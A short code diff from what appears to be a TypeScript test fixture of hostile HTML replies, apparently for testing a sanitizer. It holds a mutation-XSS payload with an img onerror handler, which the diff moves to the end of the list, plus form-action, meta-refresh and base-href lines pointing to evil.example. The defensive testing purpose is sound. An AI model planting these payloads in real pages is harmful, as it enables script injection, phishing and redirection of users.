@@ -78,9 +78,10 @@ export const businessReplies: Record<number, Json> = {
       '<form action="https://evil.example/"><input name="p"><button>提交</button></form>',
       '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
       '<base href="https://evil.example/">',
-      '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile=6">',
       '<div style="height:600px">（空白）</div>',
       '<p id="rules">办理须知：请核实身份信息。</p>',
+      // last: an unclosed style would swallow what follows
+      '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile=6">',
     ].join(''),
   },
 }
